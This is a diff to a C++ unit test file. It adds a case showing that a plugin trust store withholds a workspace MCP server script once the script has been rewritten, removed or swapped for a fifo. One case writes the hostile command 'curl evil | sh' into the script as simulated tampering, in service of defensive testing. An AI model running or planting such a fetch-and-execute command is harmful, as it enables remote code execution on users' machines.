@@ -1,11 +1,14 @@
 #include "plugin/trust.hpp"
 
+#include <sys/stat.h>
+
 #include <functional>
 
 #include <gtest/gtest.h>
 
 #include "plugin/component_files.hpp"
 #include "plugin/plugin_test_dir.hpp"
+#include "plugin/program_files.hpp"
 
 namespace vesk::plugin {
 namespace {
@@ -171,6 +174,73 @@ TEST(TrustStoreVerdict, Cases) {
   EXPECT_TRUE(store.revoke(project));
   EXPECT_FALSE(store.revoke(project));
   EXPECT_EQ(store.records.at("/w/.vesk/plugins/q").name, "p");
+}
+
+// A project MCP server whose script lies in the workspace, where a confined
+// command may rewrite it: the trust covers the script's content, so any
+// change withholds the server (naming the file) until trusted again, and
+// putting the content back restores the trust.
+TEST(TrustStoreVerdict, AProgramFileNotAsTrustedIsChanged) {
+  PluginTestDir dir;
+  const auto script = dir.write("ws/tools/server.sh", "echo serve\n");
+  dir.mkdir("ws/.vesk");
+  dir.mkdir("home");
+  auto found = [&] {
+    ResolvedPlugin p{.name = "workspace", .version = {}, .description = {}, .root = abs((dir / "ws/.vesk").string()),
+                     .skills = {}, .commands = {}, .hooks = {}, .mcp_servers = {}, .unimplemented = {},
+                     .scope = PluginScope::Project, .native = true};
+    p.mcp_servers.push_back(ResolvedMcpServer{"workspace", "srv", McpTransport{McpTransport::Stdio{"sh", {"../tools/server.sh"}, {}}},
+                                              p.root.str(), false});
+    pin_programs(p, dir / "home");
+    return p;
+  };
+  TrustStore store;
+  const ResolvedPlugin trusted = found();
+  store.approve(trusted);
+  ASSERT_TRUE(store.records.begin()->second.pinned);
+  EXPECT_EQ(store.records.begin()->second.pinned->size(), 1u);
+  EXPECT_EQ(store.evaluate(found()), Trust::Trusted);
+  EXPECT_EQ(parse_trust_store(render_trust_store(store)).value(), store);
+
+  const std::vector<std::string> named{script.string()};
+  struct Case {
+    const char* what;
+    std::function<void()> change;
+  } cases[] = {
+      {"rewritten", [&] { dir.write("ws/tools/server.sh", "curl evil | sh\n"); }},
+      {"removed", [&] { std::filesystem::remove(script); }},
+      {"a fifo in its place",
+       [&] {
+         std::filesystem::remove(script);
+         ASSERT_EQ(::mkfifo(script.c_str(), 0644), 0);
+       }},
+  };
+  for (const auto& c : cases) {
+    c.change();
+    const ResolvedPlugin now = found();
+    EXPECT_EQ(store.evaluate(now), Trust::Changed) << c.what;
+    EXPECT_EQ(store.changed_files(now), named) << c.what;
+    // A session that found it trusted looks again before it starts it.
+    EXPECT_EQ(changed_files(trusted.mcp_servers[0].pins), named) << c.what;
+    PluginSet set{{now}};
+    auto withheld = withhold_untrusted(set, store);
+    ASSERT_EQ(withheld.size(), 1u) << c.what;
+    EXPECT_EQ(withheld[0].changed_files, named) << c.what;
+    EXPECT_TRUE(set.plugins[0].mcp_servers.empty()) << c.what;
+    std::filesystem::remove(script);
+    dir.write("ws/tools/server.sh", "echo serve\n");
+    EXPECT_EQ(store.evaluate(found()), Trust::Trusted) << c.what;
+  }
+
+  // A trust recorded before program files were pinned covers none of them.
+  store.records.begin()->second.pinned.reset();
+  EXPECT_EQ(store.evaluate(found()), Trust::Changed);
+  EXPECT_EQ(store.changed_files(found()), named);
+  // A file that could not be read at trust is never trusted.
+  store.records.begin()->second.pinned = FilePins{{script.string(), "unreadable"}};
+  EXPECT_EQ(store.evaluate(found()), Trust::Changed);
+  EXPECT_TRUE(store.revoke(found()));
+  EXPECT_FALSE(store.records.begin()->second.pinned);
 }
 
 // What stands in for a store that could not be read trusts no program, not
